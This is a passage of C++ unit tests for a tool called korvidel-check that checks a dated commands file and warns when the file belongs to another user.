    if (!expected.empty()) expected += "\n";
    expected += day("2026-12-25 Friday", {"line 1: echo x"});
    EXPECT_EQ(escaped(r.out), escaped(expected)) << c.name;
    EXPECT_EQ(r.status, 0) << c.name;
  }
}

TEST(KorvidelCheck, WarnsOfAFileOfAnotherUser) {
  if (geteuid() != 0) GTEST_SKIP() << "only root can give a file away";
  temp_dir dir;
  ASSERT_FALSE(dir.path().empty());
  const std::string path = dir.write("commands.txt", "????-12-25 echo x\n");
  const uid_t other = 65534;
  ASSERT_EQ(chown(path.c_str(), other, static_cast<gid_t>(-1)), 0);
  const passwd *entry = getpwuid(other);
  const std::string name = entry != nullptr ? " (" + std::string(entry->pw_name) + ")" : "";
  run_options opt;
  opt.args = {"--strict", "--date", "2026-12-25", path};
  const run_result r = run_program(KORVIDEL_CHECK_BINARY, opt);
  EXPECT_EQ(escaped(r.out),
            escaped(path + ":1: warning: the file belongs to user 65534" + name +
                    ", neither you nor root: its owner can change it and run commands as the "
                    "user who runs korvidel\n\n" +
                    day("2026-12-25 Friday", {"line 1: echo x"})));
  EXPECT_EQ(r.status, 1);
}
